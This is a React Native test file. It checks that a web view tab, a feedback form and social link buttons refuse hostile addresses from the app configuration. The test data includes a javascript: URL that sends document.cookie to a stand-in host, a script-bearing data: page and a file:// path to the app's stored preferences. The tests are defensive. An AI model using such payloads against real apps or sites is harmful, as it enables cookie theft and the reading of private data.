import { act, screen } from '@testing-library/react-native';

import { debugLog } from '../platform/debugLog';
import { createStores } from '../stores/StoreRegistry';
import { FeedbackScreen } from './FeedbackScreen';
import { configure, renderWithStores } from './renderWithStores';
import { socialLinkEntries } from './socialLinks';
import { WebViewScreen } from './WebViewScreen';

// Addresses in the configuration that a web view or the system would run or read instead of show.
const HOSTILE = [
  ['a script address', 'javascript:fetch("https://elsewhere.example/?"+document.cookie)'],
  ['a script address in capitals', ' JAVASCRIPT:alert(1)'],
  ['a data page', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
  ['a local file', 'file:///data/data/com.brisqo/shared_prefs/app.xml'],
];

let warn: jest.SpyInstance;
beforeEach(() => {
  warn = jest.spyOn(debugLog, 'warn').mockImplementation(() => {});
});
afterEach(() => warn.mockRestore());

const loggedWhy = (place: string) =>
  expect(warn).toHaveBeenCalledWith(
    expect.stringMatching(new RegExp(`^${place}: .* is not a web address`)),
  );

test.each(HOSTILE)('the web page tab with %s opens nothing', async (_, url) => {
  const stores = createStores();
  stores.tabBarStore.replaceTabs([{ identifier: 'WebViewTab', extra_data: { url } }]);
  renderWithStores((navigation) => <WebViewScreen navigation={navigation} />, stores);
  await act(async () => {});
  const view = screen.getByTestId('web-page').props;
  expect(view.source).toBeUndefined();
  expect(view.startInLoadingState).toBe(false);
  loggedWhy('web page tab');
});

test.each(HOSTILE)('the contact form with %s opens nothing', async (_, url) => {
  const stores = createStores();
  configure(stores, { contact_form_url: url });
  renderWithStores(
    (navigation) => <FeedbackScreen navigation={navigation} route={{ params: {} } as never} />,
    stores,
  );
  await act(async () => {});
  expect(screen.queryByTestId('feedback-form')).toBeNull();
  expect(screen.getByText('Our feedback form is not available at the moment.')).toBeTruthy();
  loggedWhy('contact form');
});

test.each(HOSTILE)('a social link with %s makes no button', (_, url) => {
  const stores = createStores();
  // A network field that names the network's domain is taken as it stands, so it is checked too.
  configure(stores, { website_url: url, contact_form_url: url, facebook: `${url}//facebook.com` });
  expect(socialLinkEntries(stores.appConfigStore.app_config)).toEqual([]);
  loggedWhy('Website link');
  loggedWhy('Feedback link');
  loggedWhy('Facebook link');
});
